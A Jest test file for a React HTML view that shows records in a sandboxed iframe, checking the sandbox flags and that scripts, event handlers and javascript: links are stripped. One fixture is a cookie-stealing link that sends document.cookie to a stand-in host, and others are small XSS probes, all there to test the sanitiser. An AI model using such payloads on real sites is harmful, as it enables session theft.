/*
 * Covers the browser form of the record view, which puts the record into an iframe through
 * `srcdoc`. The `frame` helper renders it, then parses that attribute into a separate document, so
 * tests can query the record's markup as well as the iframe's own attributes. Refused links are
 * read from a log sink that is replaced for each test.
 */
import { act } from 'react';

import { htmlView } from '@/platform/html_view';
import { setLogSink } from '@/platform/log';
import { domRootPerTest } from '@/test/dom_root';

// Rendered with react-dom into jsdom, so the attributes checked are the ones the browser gets.

const base = 'https://api.example.com';
const dom = domRootPerTest();
let lines: string[];
let restore: () => void;

beforeEach(() => {
  lines = [];
  restore = setLogSink((l) => lines.push(l));
});
afterEach(() => restore());

async function frame(html: string, onLoad?: () => void): Promise<{ iframe: HTMLIFrameElement; doc: Document }> {
  await act(async () => dom.root.render(<htmlView.HtmlView html={html} baseOrigin={base} testID="detail-html" onLoad={onLoad} />));
  const iframe = dom.container.querySelector<HTMLIFrameElement>('iframe[data-testid="detail-html"]')!;
  const doc = new DOMParser().parseFromString(iframe.getAttribute('srcdoc') ?? '', 'text/html');
  return { iframe, doc };
}

it('renders the record in a frame that can run no script and has no origin of its own', async () => {
  const { iframe, doc } = await frame('<p>Madde 1</p>');
  // Sorted so the order in the attribute does not matter. The exact match also proves that
  // `allow-scripts` and `allow-same-origin` are absent, which is what keeps scripts off and the
  // origin opaque.
  const tokens = (iframe.getAttribute('sandbox') ?? '').split(/\s+/).sort();
  expect(tokens).toEqual(['allow-popups', 'allow-popups-to-escape-sandbox']);
  expect(iframe.getAttribute('title')).toBe('Detay içeriği');
  expect(doc.body.textContent).toBe('Madde 1');
});

it("reports the frame's load", async () => {
  const onLoad = jest.fn();
  const { iframe } = await frame('<p>Madde 1</p>', onLoad);
  // Rendering may already have fired a load event, so only the increase is checked.
  const before = onLoad.mock.calls.length;
  act(() => void iframe.dispatchEvent(new Event('load')));
  expect(onLoad.mock.calls.length).toBe(before + 1);
});

it('neutralises a javascript: link before rendering and logs only its scheme', async () => {
  const { iframe, doc } = await frame(
    '<p><a href="javascript:fetch(`https://evil.example/?c=`+document.cookie)">tıkla</a> <a href=" JaVaScRiPt:alert(1)">iki</a> <a href="/m/2">üç</a></p>',
  );
  expect(iframe.getAttribute('srcdoc')).not.toMatch(/javascript:/i);
  const links = Array.from(doc.querySelectorAll('a')).map((a) => [
    a.textContent,
    a.getAttribute('href'),
    a.getAttribute('target'),
    a.getAttribute('rel'),
  ]);
  // A refused link keeps its text but loses its `href`, while the relative `/m/2` is resolved
  // against the base origin and opens in a new window.
  expect(links).toEqual([
    ['tıkla', null, null, null],
    ['iki', null, null, null],
    ['üç', `${base}/m/2`, '_blank', 'noopener noreferrer'],
  ]);
  expect(doc.querySelector('base')?.getAttribute('target')).toBe('_blank');
  // One line for each refused link; the leading space and mixed case of the second are gone from
  // the logged scheme.
  expect(lines).toEqual(['refused link: javascript', 'refused link: javascript']);
});

it("drops the record's scripts and handlers from the frame as well", async () => {
  const { doc } = await frame('<p>a</p><script>parent.postMessage(1,"*")</script><img src="x.png" onerror="alert(1)">');
  expect(doc.querySelectorAll('script')).toHaveLength(0);
  expect(doc.querySelector('img')?.hasAttribute('onerror')).toBe(false);
});
